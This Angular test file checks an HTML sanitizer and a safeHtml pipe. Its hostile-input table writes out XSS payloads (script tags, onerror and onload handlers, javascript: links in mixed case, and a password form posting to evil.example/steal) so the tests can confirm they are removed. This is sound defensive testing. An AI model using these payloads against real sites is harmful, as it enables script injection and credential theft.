/*
 * Tests the HTML cleaning at two levels. First sanitizeHtml is called directly with a table of
 * markup that must lose something and a table that must survive, and the result is parsed again so
 * that checks look at elements and not at text. Then a small host component shows the same text
 * through the safeHtml pipe and through Angular's ordinary innerHTML binding, which lets the two
 * be compared. Markup that would run sets window.__ran, which serves as the shared signal.
 */
import { Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { sanitizeHtml } from '../utils/sanitize-html';
import { SafeHtmlPipe } from './safe-html.pipe';

/**
 * Each row holds the test name, the input and a check on the parsed output. A check also asserts,
 * where it can, that harmless content nearby is kept, so a function that returned nothing would
 * not pass.
 */
const HOSTILE: Array<[string, string, (out: HTMLElement) => void]> = [
  [
    'script element',
    '<p>Hi<script>window.__ran = 1</script></p>',
    (el) => {
      expect(el.querySelector('script')).toBeNull();
      expect(el.querySelector('p')!.textContent).toBe('Hi');
    },
  ],
  [
    'img onerror',
    '<img src="x.png" onerror="window.__ran = 1">',
    (el) => {
      expect(el.querySelector('img')!.getAttribute('src')).toBe('x.png');
      expect(el.querySelector('img')!.hasAttribute('onerror')).toBe(false);
    },
  ],
  [
    'javascript: link',
    '<a href="javascript:window.__ran=1">go</a>',
    (el) => {
      expect(el.querySelector('a')!.textContent).toBe('go');
      expect(el.querySelector('a')!.hasAttribute('href')).toBe(false);
    },
  ],
  [
    'mixed-case javascript: link with blanks',
    '<a href=" JaVaScRiPt:window.__ran=1">go</a>',
    (el) => {
      // Browsers ignore leading blanks and letter case in a link's scheme, so a plain search for
      // "javascript:" at the start would miss this one.
      expect(el.querySelector('a')!.hasAttribute('href')).toBe(false);
    },
  ],
  [
    'svg with handlers',
    '<svg onload="window.__ran=1"><circle r="4" onclick="window.__ran=1"/></svg>',
    (el) => {
      expect(el.querySelector('svg')).not.toBeNull();
      expect(el.querySelector('svg')!.hasAttribute('onload')).toBe(false);
      expect(el.querySelector('circle')!.hasAttribute('onclick')).toBe(false);
    },
  ],
  [
    'script inside svg',
    '<svg><script>window.__ran=1</script><rect width="2" height="2"/></svg>',
    (el) => {
      expect(el.querySelector('script')).toBeNull();
      expect(el.querySelector('rect')).not.toBeNull();
    },
  ],
  [
    'svg link to a script address',
    '<svg><a href="javascript:window.__ran=1"><text>x</text></a></svg>',
    (el) => {
      // Passes both when the link is removed and when it stays without its address; either outcome
      // is accepted.
      expect(el.querySelector('a')?.getAttribute('href') ?? null).toBeNull();
    },
  ],
  [
    'iframe',
    '<iframe src="https://evil.example"></iframe><b>ok</b>',
    (el) => {
      expect(el.querySelector('iframe')).toBeNull();
      expect(el.querySelector('b')!.textContent).toBe('ok');
    },
  ],
  [
    'form action',
    '<form action="javascript:window.__ran=1"><button formaction="javascript:1">b</button></form>',
    (el) => {
      expect(el.innerHTML).not.toMatch(/javascript:/i);
    },
  ],
  [
    'style element',
    '<p>Hi</p><style>.x { display: none }</style>',
    (el) => {
      expect(el.querySelector('style')).toBeNull();
      // Looks for the rule's text as well, since removing just the tags would leave the CSS on
      // screen as words.
      expect(el.innerHTML).not.toContain('display: none');
    },
  ],
  [
    'password form posting to another host',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Log in</button></form><p>Hi</p>',
    (el) => {
      // The whole form has to go and not merely its action: a password field left on the page
      // could still ask for input in the app's name.
      expect(el.querySelector('form, input, button')).toBeNull();
      expect(el.innerHTML).not.toContain('evil.example');
      expect(el.querySelector('p')!.textContent).toBe('Hi');
    },
  ],
  [
    'form controls',
    '<textarea>t</textarea><select><option>o</option></select><fieldset><input value="x"></fieldset>',
    (el) => {
      expect(el.querySelector('textarea, select, option, fieldset, input')).toBeNull();
    },
  ],
  [
    'handler on a styled span',
    '<span style="color: red" onmouseover="window.__ran=1">x</span>',
    (el) => {
      // The style must survive while the handler beside it goes, so attributes have to be judged
      // one by one.
      expect(el.querySelector('span')!.getAttribute('style')).toContain('color');
      expect(el.querySelector('span')!.hasAttribute('onmouseover')).toBe(false);
    },
  ],
];

/**
 * The counterpart of the table above, with the same row layout: formatting that service texts may
 * use and that must come through unchanged or, for links, with an addition.
 */
const KEPT: Array<[string, string, (out: HTMLElement) => void]> = [
  [
    'inline styles',
    '<span style="color: rgb(255, 0, 0); font-weight: bold">Red</span>',
    (el) => {
      const span = el.querySelector('span')!;
      expect(span.style.color).toBe('rgb(255, 0, 0)');
      expect(span.style.fontWeight).toBe('bold');
    },
  ],
  [
    'links',
    '<a href="https://zarelio.example/help" target="_blank">help</a>',
    (el) => {
      const a = el.querySelector('a')!;
      expect(a.getAttribute('href')).toBe('https://zarelio.example/help');
      expect(a.getAttribute('target')).toBe('_blank');
      // Not in the input, so the sanitizer adds it. It keeps a page opened in a new tab from
      // reaching back through window.opener and from receiving the referrer.
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    },
  ],
  [
    'lists',
    '<ul><li>One</li><li>Two</li></ul><ol><li>Three</li></ol>',
    (el) => {
      expect(el.querySelectorAll('ul li')).toHaveLength(2);
      expect(el.querySelectorAll('ol li')).toHaveLength(1);
    },
  ],
  [
    'line breaks, emphasis and classes',
    'A<br><b class="hl">B</b><i>C</i>',
    (el) => {
      expect(el.querySelector('br')).not.toBeNull();
      expect(el.querySelector('b')!.className).toBe('hl');
    },
  ],
  [
    'svg drawing with a gradient',
    '<svg viewBox="0 0 4 4"><defs><linearGradient id="g"><stop offset="0" stop-color="#fff"/></linearGradient></defs><circle r="2" fill="url(#g)"/></svg>',
    (el) => {
      expect(el.querySelector('linearGradient')).not.toBeNull();
      // The reference has to survive along with the gradient's id, or the circle would lose its
      // fill.
      expect(el.querySelector('circle')!.getAttribute('fill')).toBe('url(#g)');
    },
  ],
];

/**
 * The box is never attached to the document. Script elements set through innerHTML do not run, but
 * an image's onerror can fire even here, so handlers have to be gone before parsing.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeHtml', () => {
  // The flag lives on window and would otherwise leak from one row into the next.
  afterEach(() => delete (window as any).__ran);

  it.each(HOSTILE)('drops what can run: %s', (_name, html, check) => {
    const out = sanitizeHtml(html);
    check(parse(out));
    // Applied to every hostile row in addition to its own check: no blank followed by a name such
    // as onclick= may remain in the output text.
    expect(out).not.toMatch(/\son\w+=/i);
  });

  it.each(KEPT)('keeps %s', (_name, html, check) => check(parse(sanitizeHtml(html))));

  it.each([[null], [undefined]])('gives an empty text for %s', (value) =>
    expect(sanitizeHtml(value)).toBe(''),
  );
});

@Component({
  imports: [SafeHtmlPipe],
  template: `
    <div id="trusted" [innerHTML]="html() | safeHtml"></div>
    <div id="ordinary" [innerHTML]="html()"></div>
  `,
})
class HostComponent {
  html = signal<string | null>('');
}

describe('safeHtml pipe', () => {
  // The text is set before detectChanges, which is what runs the pipe and fills both boxes.
  function render(html: string | null) {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentInstance.html.set(html);
    fixture.detectChanges();
    const el = fixture.nativeElement as HTMLElement;
    return {
      trusted: el.querySelector('#trusted') as HTMLElement,
      ordinary: el.querySelector('#ordinary') as HTMLElement,
    };
  }

  it('keeps inline styles that the ordinary binding strips', () => {
    const { trusted, ordinary } = render('<p style="color: rgb(0, 128, 0)">Well done</p>');
    expect(trusted.querySelector('p')!.style.color).toBe('rgb(0, 128, 0)');
    expect(ordinary.querySelector('p')!.hasAttribute('style')).toBe(false);
  });

  it('shows an element with a handler in either path, and the handler never runs', () => {
    const html =
      '<img src="x.png" onerror="window.__ran = 1"><button onclick="window.__ran = 2">Tap</button>';
    const { trusted, ordinary } = render(html);
    for (const box of [trusted, ordinary]) {
      expect(box.querySelector('img')).not.toBeNull();
      expect(box.querySelector('img')!.hasAttribute('onerror')).toBe(false);
      const button = box.querySelector('button');
      // A box may have dropped the button entirely, which is fine too. Where it remains, click()
      // would run a leftover handler at once and set the flag.
      if (button) {
        expect(button.hasAttribute('onclick')).toBe(false);
        button.click();
      }
    }
    expect((window as any).__ran).toBeUndefined();
  });

  // A style element applies to the whole document wherever it stands, so the probe paragraph is
  // put outside the component, with the class that the text tries to hide.
  it('a style element in a service text cannot hide the rest of the app', () => {
    const outside = document.createElement('p');
    outside.className = 'x';
    document.body.appendChild(outside);
    try {
      render('Hello<style>.x { display: none }</style>');
      expect(getComputedStyle(outside).display).not.toBe('none');
    } finally {
      // Runs even when the expectation fails, so the paragraph does not stay in the document for
      // later tests.
      outside.remove();
    }
  });

  it('gives an empty result for a missing text', () => {
    expect(render(null).trusted.innerHTML).toBe('');
  });
});
